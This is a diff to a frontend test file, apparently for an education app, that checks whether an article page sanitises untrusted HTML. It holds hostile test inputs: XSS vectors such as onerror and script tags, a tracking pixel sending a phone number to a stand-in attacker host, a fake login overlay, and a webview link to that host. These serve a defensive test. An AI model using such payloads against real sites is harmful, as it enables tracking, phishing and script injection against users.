@@ -6,6 +6,9 @@ import { getCurrentPages } from '@/platform'
 import { useStore } from '@/store'
 import { openPage, type PageApp } from '@/test/page'
 import { topUrl } from '@/core/account/testing'
+import { appConfig } from '@/core/config/env'
+import { provinceArticles } from '@server/fixtures/content'
+import { recordReplies, replayChanged } from '@/test/replies'
 
 // The policy articles by province and the article detail, against the sample server.
 
@@ -106,7 +109,7 @@ describe('article detail', () => {
   it('shows the title and the sanitised HTML with its picture and table', async () => {
     server.use(
       http.post('*/api/v1/article/description', () =>
-        HttpResponse.json({ code: 200, message: '', data: { article: { title: '招生章程', content: '<p>正文</p><img src="https://x.test/a.png" onerror="alert(1)"><table><tr><td>1</td></tr></table><script>alert(2)</script>' } } }),
+        HttpResponse.json({ code: 200, message: '', data: { article: { title: '招生章程', content: `<p>正文</p><img src="${appConfig.imageHost}/a.png" onerror="alert(1)"><table><tr><td>1</td></tr></table><script>alert(2)</script>` } } }),
       ),
     )
     const app = await openPage('/pages/article/desc/policy?id=7')
@@ -114,9 +117,32 @@ describe('article detail', () => {
     expect(sent('article_description')).toEqual([{ id: '7' }])
     const html = app.page().find('.article-desc__content').html()
     expect(html).toContain('<table>')
-    expect(html).toContain('src="https://x.test/a.png"')
+    expect(html).toContain(`src="${appConfig.imageHost}/a.png"`)
     expect(html).not.toContain('onerror')
     expect(html).not.toContain('<script')
+  })
+
+  it('a hostile article loads no outside picture, lays nothing over the page and opens no route off the list', async () => {
+    const id = provinceArticles('440000')[0]!.id
+    const route = `/pages/article/desc/policy?id=${id}`
+    const replies = await recordReplies(route, (r) => !!(r as { data?: { article?: unknown } })?.data?.article)
+    const hostile =
+      '<img class="pixel" src="https://track.evil.example/p.gif?u=13800138000"><img class="plain" src="http://img.evil.example/a.png">' +
+      '<div class="over" style="position:fixed;position:relative;top:-600px;left:0;margin-top:-900px;width:100%;height:900px;background:#fff">手机号 登录</div>' +
+      '<a class="route" href="/pages/study/webView/webView?url=https%3A%2F%2Fevil.example%2F">看课程</a>'
+    replayChanged(replies, (r) => {
+      const reply = structuredClone(r) as { data?: { article?: { content?: string } } }
+      if (reply.data?.article) reply.data.article.content = `${reply.data.article.content ?? ''}${hostile}`
+      return reply
+    })
+    const app = await openPage(route, { signedIn: true })
+    const box = await app.waitFor(() => app.page().find('.article-desc__content .over').exists() && app.page().find('.article-desc__content'))
+    expect(box.find('.pixel').attributes('src')).toBeUndefined()
+    expect(box.find('.plain').attributes('src')).toBeUndefined()
+    expect(box.find('.over').attributes('style')).toBe('position:relative;width:100%;height:900px;background:#fff')
+    await box.find('.route').trigger('click')
+    await app.flush()
+    expect(app.route()).toBe('/pages/article/desc/policy')
   })
 
   it('an unknown article leaves the page empty below the bar', async () => {
